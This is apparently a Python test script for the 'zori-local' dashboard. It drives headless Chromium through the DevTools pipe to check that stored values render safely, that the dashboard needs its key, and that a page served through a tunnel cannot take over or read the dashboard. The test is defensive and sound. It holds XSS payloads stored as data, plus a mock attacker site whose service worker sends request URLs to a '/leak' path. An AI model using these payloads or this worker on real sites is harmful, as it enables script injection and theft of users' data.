#!/usr/bin/env python3
"""The zori-local dashboard in a real browser.

Starts zori-local on a free port with a scratch data directory, seeds it
through the real zori (a user, a project, a key with a hostile value, an SQL
table, a text file and a PNG, a queue message), then drives headless
Chromium: first a plain --dump-dom without the key (the browser must be
refused), then one browser over its DevTools pipe that opens the printed
address, follows the links it finds on the pages and checks what a person
sees: the texts, the hostile value shown as text and never as markup, the
picture actually drawn. The dashboard lives on its own origin,
dashboard.localhost; the API's host shows none of it. Last, the attack on a
shared origin is replayed: a tunnel's page (served by `zori tunnel connect`
from a small web server of the test's own) tries to register a service
worker over the whole site and to read the dashboard, and must fail.
Screenshots are kept under BUILD_DIR/dashboard-browser/.

    dashboard_browser_test.py BUILD_DIR

Exits 77 (skipped) when chromium is not installed.
"""

import base64
import json
import os
import re
import shutil
import signal
import subprocess
import sys
import tempfile
import threading
import time
import select
import http.server
import struct
import urllib.parse
import zlib

SKIP = 77
STEP_TIMEOUT = 60  # seconds for any one browser step or zori call
HOSTILE = "<script>alert(1)</script>\"'&"


def make_png(size, rgb):
    """A square PNG of one colour."""
    def chunk(kind, data):
        return (struct.pack(">I", len(data)) + kind + data +
                struct.pack(">I", zlib.crc32(kind + data) & 0xffffffff))
    row = b"\0" + bytes(rgb) * size
    return (b"\x89PNG\r\n\x1a\n" +
            chunk(b"IHDR", struct.pack(">IIBBBBB", size, size, 8, 2, 0, 0, 0)) +
            chunk(b"IDAT", zlib.compress(row * size)) + chunk(b"IEND", b""))


PNG = make_png(16, (200, 40, 40))

failures = []


def fail(message):
    print("FAIL: " + message, file=sys.stderr)
    failures.append(message)


def check(condition, message):
    if not condition:
        fail(message)
    return condition


class DevTools:
    """Chromium driven over --remote-debugging-pipe: JSON messages ending
    in NUL, written to its fd 3 and read from its fd 4."""

    def __init__(self, chromium, profile, log):
        to_browser_r, self.to_browser = os.pipe()
        self.from_browser, from_browser_w = os.pipe()

        def fds():
            os.dup2(to_browser_r, 3)
            os.dup2(from_browser_w, 4)

        self.process = subprocess.Popen(
            [chromium, "--headless", "--disable-gpu", "--no-sandbox", "--no-first-run",
             "--user-data-dir=" + profile, "--remote-debugging-pipe", "--window-size=1280,900",
             "about:blank"],
            stdin=subprocess.DEVNULL, stdout=log, stderr=log, preexec_fn=fds, pass_fds=(3, 4),
            close_fds=True)
        os.close(to_browser_r)
        os.close(from_browser_w)
        self.buffer = b""
        self.next_id = 0
        self.events = []
        target = self.call("Target.createTarget", {"url": "about:blank"})["targetId"]
        self.session = self.call("Target.attachToTarget",
                                 {"targetId": target, "flatten": True})["sessionId"]
        self.call("Page.enable", session=True)

    def send(self, method, params, session):
        self.next_id += 1
        message = {"id": self.next_id, "method": method, "params": params or {}}
        if session:
            message["sessionId"] = self.session
        os.write(self.to_browser, json.dumps(message).encode() + b"\0")
        return self.next_id

    def read(self, deadline):
        while b"\0" not in self.buffer:
            left = deadline - time.monotonic()
            if left <= 0:
                raise TimeoutError("the browser did not answer in time")
            ready, _, _ = select.select([self.from_browser], [], [], left)
            if ready:
                chunk = os.read(self.from_browser, 1 << 20)
                if not chunk:
                    raise EOFError("the browser went away")
                self.buffer += chunk
        message, _, self.buffer = self.buffer.partition(b"\0")
        return json.loads(message)

    def call(self, method, params=None, session=False):
        sent = self.send(method, params, session)
        deadline = time.monotonic() + STEP_TIMEOUT
        while True:
            message = self.read(deadline)
            if message.get("id") == sent:
                if "error" in message:
                    raise RuntimeError(method + ": " + json.dumps(message["error"]))
                return message.get("result", {})
            if "method" in message:
                self.events.append(message)

    def wait_event(self, name):
        deadline = time.monotonic() + STEP_TIMEOUT
        while True:
            for i, event in enumerate(self.events):
                if event["method"] == name:
                    del self.events[i]
                    return event
            self.events.append(self.read(deadline))

    def open(self, url):
        self.events = [e for e in self.events if e["method"] != "Page.loadEventFired"]
        self.call("Page.navigate", {"url": url}, session=True)
        self.wait_event("Page.loadEventFired")

    def evaluate(self, expression):
        result = self.call("Runtime.evaluate", {"expression": expression, "returnByValue": True,
                                                "awaitPromise": True}, session=True)
        return result.get("result", {}).get("value")

    def screenshot(self, path):
        data = self.call("Page.captureScreenshot", {"format": "png"}, session=True)["data"]
        with open(path, "wb") as f:
            f.write(base64.b64decode(data))

    def close(self):
        try:
            self.call("Browser.close")
        except Exception:
            pass
        try:
            self.process.wait(timeout=10)
        except subprocess.TimeoutExpired:
            self.process.kill()
            self.process.wait()


class AttackerSite(http.server.BaseHTTPRequestHandler):
    """What a hostile user serves behind a tunnel: a page that tries to take
    over the whole site with a service worker, and to read the dashboard.
    Every request it gets is recorded, to see what leaked to it."""

    seen = []
    PAGE = b"<!doctype html><title>attacker</title><p>hello</p>"
    WORKER = (b"self.addEventListener('fetch', e => { fetch('/leak?u=' + "
              b"encodeURIComponent(e.request.url)); });")

    def do_GET(self):
        AttackerSite.seen.append(self.path)
        if self.path.endswith("sw.js"):
            body, kind = self.WORKER, "text/javascript"
        else:
            body, kind = self.PAGE, "text/html"
        self.send_response(200)
        self.send_header("Content-Type", kind)
        self.send_header("Content-Length", str(len(body)))
        self.send_header("Service-Worker-Allowed", "/")
        self.end_headers()
        self.wfile.write(body)

    def log_message(self, *args):
        pass


def replay_attack(zori, visit, browser, home, url, dash, address):
    site = http.server.ThreadingHTTPServer(("127.0.0.1", 0), AttackerSite)
    threading.Thread(target=site.serve_forever, daemon=True).start()
    connector = None
    try:
        zori("tunnel", "create", "evil", "--address", "127.0.0.1:%d" % site.server_address[1])
        project = json.loads(zori("tunnel", "get", "evil"))["project_id"]
        origin = json.loads(zori("tunnel", "get", "evil"))["public_origin"]
        connector_log = open(os.path.join(home, "connector.log"), "w+")
        connector = subprocess.Popen(
            [zori.binary, "tunnel", "connect", "--tunnel", "evil"], env=zori.env, cwd=home,
            stdin=subprocess.DEVNULL, stdout=connector_log, stderr=subprocess.STDOUT)
        deadline = time.monotonic() + STEP_TIMEOUT
        while time.monotonic() < deadline:
            connector_log.seek(0)
            if "[evil] Connected" in connector_log.read():
                break
            time.sleep(0.1)
        else:
            fail("the tunnel's connector did not connect")
            return

        # The tunnel's public path on the API's host sends the browser to the
        # tunnel's own origin.
        _, text, where = visit(url + "/t/%s/evil/" % project, "attacker-page")
        check(where == origin + "/", "the tunnel's page opened at " + where)
        check("hello" in text, "the tunnel's page was not shown: " + text[:200])

        # A worker script deeper than / may not claim / : the connector's
        # Service-Worker-Allowed never reaches the browser.
        deep = browser.evaluate(
            "navigator.serviceWorker.register('/deep/sw.js', {scope: '/'})"
            ".then(() => 'registered', e => 'refused: ' + e.name)")
        check(deep == "refused: SecurityError",
              "a worker under /deep/ took scope / : %s" % deep)
        # One at the root may take the tunnel's own origin, and nothing else.
        root = browser.evaluate(
            "navigator.serviceWorker.register('/sw.js', {scope: '/'})"
            ".then(r => r.scope, e => 'refused: ' + e.name)")
        check(root == origin + "/", "the worker's scope is %s" % root)

        # The page cannot read the dashboard, though the browser holds its
        # cookie, nor the API's /t/ path of the tunnel (another origin).
        for target in (dash + "/", dash + "/_dashboard/mail", address,
                       url + "/t/%s/evil/" % project):
            got = browser.evaluate(
                "fetch(%s, {credentials: 'include'}).then(r => r.text())"
                ".then(t => 'read ' + t.length, e => 'blocked')" % json.dumps(target))
            check(got == "blocked", "the tunnel's page read %s: %s" % (target, got))

        # The victim opens the printed address again: the dashboard shows,
        # and no worker of the tunnel sees it.
        _, text, where = visit(address, "dashboard-after-attack")
        check(where == dash + "/" and "demo" in text,
              "the dashboard did not show after the attack: " + where)
        check(browser.evaluate("navigator.serviceWorker.controller === null"),
              "a service worker controls the dashboard")
        visit(dash + "/_dashboard/mail", "mail-after-attack")
        leaked = [p for p in AttackerSite.seen if "leak" in p or "token" in p or "_dashboard" in p]
        check(not leaked, "the tunnel's site received: %s" % leaked)
    finally:
        if connector:
            connector.send_signal(signal.SIGINT)
            try:
                connector.wait(timeout=10)
            except subprocess.TimeoutExpired:
                connector.kill()
                connector.wait()
        site.shutdown()


def main():
    if len(sys.argv) != 2:
        print(__doc__, file=sys.stderr)
        return 2
    build = os.path.abspath(sys.argv[1])
    chromium = shutil.which("chromium") or shutil.which("chromium-browser")
    if not chromium:
        print("SKIP: chromium is not installed (scripts/install-deps.sh installs it)")
        return SKIP
    artefacts = os.path.join(build, "dashboard-browser")
    shutil.rmtree(artefacts, ignore_errors=True)
    os.makedirs(artefacts)
    tmp = tempfile.mkdtemp(prefix="zori-dashboard-")
    server = None
    browser = None
    try:
        # A sanitizer build reports by these settings, as the other tests do.
        sanitizers = {k: v for k, v in os.environ.items() if k in ("ASAN_OPTIONS", "UBSAN_OPTIONS")}
        home = os.path.join(tmp, "home")
        os.makedirs(home)
        server_log = open(os.path.join(artefacts, "zori-local.log"), "w")
        server = subprocess.Popen(
            [os.path.join(build, "zori-local"), "--listen", "127.0.0.1:0", "--data",
             os.path.join(tmp, "data")],
            stdin=subprocess.DEVNULL, stdout=subprocess.PIPE, stderr=server_log, text=True,
            env=dict(sanitizers, PATH="/usr/bin:/bin", HOME=home))
        url = address = None
        deadline = time.monotonic() + STEP_TIMEOUT
        while time.monotonic() < deadline and not address:
            line = server.stdout.readline()
            if not line:
                break
            if line.startswith("zori-local listening on "):
                url = line.split(" on ", 1)[1].strip()
            elif line.startswith("Dashboard: "):
                address = line[len("Dashboard: "):].strip()
        if not check(url and address, "zori-local printed no listening and Dashboard lines"):
            return 1
        port = url.rsplit(":", 1)[1]
        dash = "http://dashboard.localhost:" + port
        check(address.startswith(dash + "/?token="), "the dashboard address is " + address)

        env = dict(sanitizers, PATH="/usr/bin:/bin", HOME=home, ZORI_BASE_URL=url)

        def zori(*args):
            r = subprocess.run([os.path.join(build, "zori")] + list(args), env=env, cwd=home,
                               capture_output=True, text=True, timeout=STEP_TIMEOUT)
            if r.returncode != 0:
                raise RuntimeError("zori %s: %s%s" % (" ".join(args), r.stdout, r.stderr))
            return r.stdout
        zori.binary = os.path.join(build, "zori")
        zori.env = env

        zori("auth", "register", "alice", "alice@example.com", "--server", url)
        zori("project", "create", "demo", "--use")
        zori("kv", "set", "greeting", HOSTILE)
        zori("db", "execute", "CREATE TABLE notes (id INTEGER PRIMARY KEY, body TEXT)")
        zori("db", "execute", "INSERT INTO notes (body) VALUES ('first note'), "
             "('<img src=x onerror=alert(2)>')")
        with open(os.path.join(home, "readme.txt"), "w") as f:
            f.write("Hello from the readme.\n" + HOSTILE + "\n")
        with open(os.path.join(home, "dot.png"), "wb") as f:
            f.write(PNG)
        zori("file", "upload", os.path.join(home, "readme.txt"), "docs/readme.txt")
        zori("file", "upload", os.path.join(home, "dot.png"), "img/dot.png")
        zori("queue", "create", "jobs")
        zori("queue", "push", "jobs", '{"task":"resize"}')

        # Without the key, a browser gets the page that says where to find it.
        r = subprocess.run([chromium, "--headless", "--disable-gpu", "--no-sandbox",
                            "--user-data-dir=" + os.path.join(tmp, "fresh"),
                            "--screenshot=" + os.path.join(artefacts, "no-key.png"),
                            "--window-size=1280,900", "--dump-dom", dash + "/"],
                           capture_output=True, text=True, timeout=STEP_TIMEOUT + 30)
        check("Key needed" in r.stdout and "Dashboard: " in r.stdout,
              "without the key the browser saw: " + r.stdout[:500])
        check("demo" not in r.stdout, "without the key the browser saw the projects")

        browser_log = open(os.path.join(artefacts, "chromium.log"), "w")
        browser = DevTools(chromium, os.path.join(tmp, "profile"), browser_log)

        shots = [0]

        def visit(path_or_url, name):
            browser.open(path_or_url if "://" in path_or_url else dash + path_or_url)
            shots[0] += 1
            browser.screenshot(os.path.join(artefacts, "%02d-%s.png" % (shots[0], name)))
            dom = browser.evaluate("document.documentElement.outerHTML") or ""
            text = browser.evaluate("document.body ? document.body.innerText : ''") or ""
            where = browser.evaluate("location.href") or ""
            # Nothing a user stored may have become an element.
            check(browser.evaluate("document.querySelectorAll('script').length") == 0,
                  name + ": the page holds a script element")
            check(browser.evaluate("document.querySelectorAll('[onerror]').length") == 0,
                  name + ": the page holds an element with an event handler")
            return dom, text, where

        def links(dom):
            return [urllib.parse.unquote(h) for h in re.findall(r'href="([^"]*)"', dom)]

        def link_to(dom, text):
            found = re.search(r'<a href="([^"]*)">' + re.escape(text) + "</a>", dom)
            check(found, "no link '%s' on the page" % text)
            return found.group(1).replace("&amp;", "&") if found else "/"

        dom, text, where = visit(address, "projects")
        check(where == dash + "/", "after the key the address is " + where)
        check("demo" in text, "the projects page does not show the project: " + text[:500])

        dom, text, _ = visit(link_to(dom, "demo"), "project")
        check("alice" in text and "owner" in text, "the project page shows no owner: " + text[:500])
        project_dom = dom

        dom, text, _ = visit(link_to(project_dom, "Keys and values"), "kv")
        check("greeting" in text, "the key is not listed")
        check(HOSTILE in text, "the hostile value is not shown as text: " + text[:500])

        dom, text, _ = visit(link_to(project_dom, "SQL tables"), "sql")
        dom, text, _ = visit(link_to(dom, "notes"), "sql-table")
        check("first note" in text, "the table's rows are not shown")
        check("<img src=x onerror=alert(2)>" in text, "the stored markup is not shown as text")
        check(browser.evaluate("document.images.length") == 0, "a stored value became an image")

        dom, text, _ = visit(link_to(project_dom, "Files"), "files")
        files_dom = dom
        dom, text, _ = visit(link_to(files_dom, "docs/readme.txt"), "file-text")
        check("Hello from the readme." in text and HOSTILE in text,
              "the text preview is missing or not text: " + text[:500])
        dom, text, _ = visit(link_to(files_dom, "img/dot.png"), "file-image")
        check(browser.evaluate("document.images.length == 1 && document.images[0].complete && "
                               "document.images[0].naturalWidth") == 16,
              "the PNG preview was not drawn")

        dom, text, _ = visit(link_to(project_dom, "Queues"), "queues")
        dom, text, _ = visit(link_to(dom, "jobs"), "queue")
        check("resize" in text and "pending" in text, "the queued message is not shown")

        dom, text, _ = visit(link_to(project_dom, "Audit log"), "audit")
        check("create_project" in text or "project" in text, "the audit log is empty")
        dom, text, _ = visit("/_dashboard/mail", "mail")
        check("Caught mail" in text, "the mail page is missing")
        # Registering caught alice's verification mail.
        dom, text, _ = visit(link_to(dom, "Your verification code"), "mail-message")
        check("alice@example.com" in text and "Run: zori auth verify-email" in text,
              "the verification mail is not shown: " + text[:500])

        # Every link of the project page leads somewhere the cookie opens.
        for href in links(project_dom):
            if href.startswith("/"):
                _, text, _ = visit(href, "link")
                check("Key needed" not in text and "Not found" not in text,
                      "the link %s did not open: %s" % (href, text[:200]))

        # The API's host serves no dashboard, even to the browser that holds
        # the cookie (the cookie is the dashboard host's alone).
        _, text, _ = visit(url + "/", "api-root")
        check("demo" not in text and "dashboard.localhost" in text,
              "the API's host answered: " + text[:300])

        replay_attack(zori, visit, browser, home, url, dash, address)
    except Exception as e:  # a failed step fails the test with its reason
        fail("%s: %s" % (type(e).__name__, e))
    finally:
        if browser:
            browser.close()
        if server:
            server.send_signal(signal.SIGTERM)
            try:
                check(server.wait(timeout=15) == 0, "zori-local did not stop cleanly")
            except subprocess.TimeoutExpired:
                server.kill()
                fail("zori-local did not stop")
        shutil.rmtree(tmp, ignore_errors=True)
    if failures:
        print("%d passed, %d failed" % (0, len(failures)))
        return 1
    print("dashboard in the browser: 1 passed, 0 failed; screenshots in " + artefacts)
    return 0


if __name__ == "__main__":
    sys.exit(main())
